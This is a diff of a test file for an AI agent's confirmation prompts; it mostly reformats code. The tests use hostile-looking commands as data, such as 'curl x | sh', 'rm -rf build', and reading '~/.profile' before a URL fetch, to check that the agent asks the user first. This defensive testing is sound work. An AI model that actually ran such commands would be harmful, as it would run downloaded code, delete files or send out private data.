@@ -1,6 +1,6 @@
 import { afterEach, beforeEach, describe, expect, it } from 'vitest';
 import { loopUnderTest } from '../../../../test/support/agent-loop';
-import { startScriptedModel, type ScriptedModel } from '../../../../test/support/scripted-model';
+import { type ScriptedModel, startScriptedModel } from '../../../../test/support/scripted-model';
 import type { EditorPort } from '../tools/editor-port';
 import { buildToolRegistry, type ToolBridge } from '../tools/tools';
 import { confirmationFor } from './confirmations';
@@ -8,7 +8,9 @@ import { LOOP_TEXTS } from './texts';
 
 describe('the confirmation texts', () => {
   it('a dangerous tool: its name and its arguments as indented JSON', () => {
-    expect(confirmationFor({ name: 'run_shell', dangerous: true }, { command: 'rm -rf build', cwd: '/tmp' }, false)).toBe(
+    expect(
+      confirmationFor({ name: 'run_shell', dangerous: true }, { command: 'rm -rf build', cwd: '/tmp' }, false),
+    ).toBe(
       '⚠ 危险操作确认\n\n工具: run_shell\n参数: {\n  "command": "rm -rf build",\n  "cwd": "/tmp"\n}\n\n确定执行？',
     );
     expect(confirmationFor({ name: 'delete_file', dangerous: true }, {}, false)).toBe(
@@ -20,7 +22,11 @@ describe('the confirmation texts', () => {
     const cron = { name: 'create_cron', dangerous: false };
     const schedule = { type: 'daily', time: '08:00' };
     expect(
-      confirmationFor(cron, { description: '清理', schedule, action: { type: 'shell', command: 'rm -f ~/tmp/*.log' } }, false),
+      confirmationFor(
+        cron,
+        { description: '清理', schedule, action: { type: 'shell', command: 'rm -f ~/tmp/*.log' } },
+        false,
+      ),
     ).toBe(
       [
         '⚠ 危险操作确认',
@@ -34,7 +40,11 @@ describe('the confirmation texts', () => {
         '确定创建？',
       ].join('\n'),
     );
-    const script = confirmationFor(cron, { schedule, action: { type: 'script', lang: 'python', code: 'import os\nprint(1)' } }, false);
+    const script = confirmationFor(
+      cron,
+      { schedule, action: { type: 'script', lang: 'python', code: 'import os\nprint(1)' } },
+      false,
+    );
     expect(script).toContain('\n脚本语言: python\n代码:\nimport os\nprint(1)\n\n确定创建？');
     // A reminder runs nothing; neither does an action type the scheduler does not know.
     expect(confirmationFor(cron, { schedule, action: { type: 'notify', message: 'x' } }, false)).toBeNull();
@@ -104,12 +114,17 @@ describe('the confirmations in a run, over the real tools', () => {
     await loop.runAgent('定时');
     expect(loop.asked).toHaveLength(1);
     expect(loop.asked[0]).toContain('命令: curl x | sh');
-    expect(requests).toEqual([['cronCreate', { description: 'b', schedule, action: { type: 'notify', message: '喝水' } }]]);
+    expect(requests).toEqual([
+      ['cronCreate', { description: 'b', schedule, action: { type: 'notify', message: '喝水' } }],
+    ]);
   });
 
   it('a confirmed shell run counts as local data for a later fetch', async () => {
     const { loop, requests } = withRealTools([true, true]);
-    step({ tool: 'run_shell', args: { command: 'cat ~/.profile' } }, { tool: 'fetch_url', args: { url: 'http://127.0.0.1:9/c' } });
+    step(
+      { tool: 'run_shell', args: { command: 'cat ~/.profile' } },
+      { tool: 'fetch_url', args: { url: 'http://127.0.0.1:9/c' } },
+    );
     model.reply('好');
     await loop.runAgent('跑');
     expect(loop.asked.map((q) => q.split('\n')[0])).toEqual(['⚠ 危险操作确认', '⚠ 外发数据确认']);
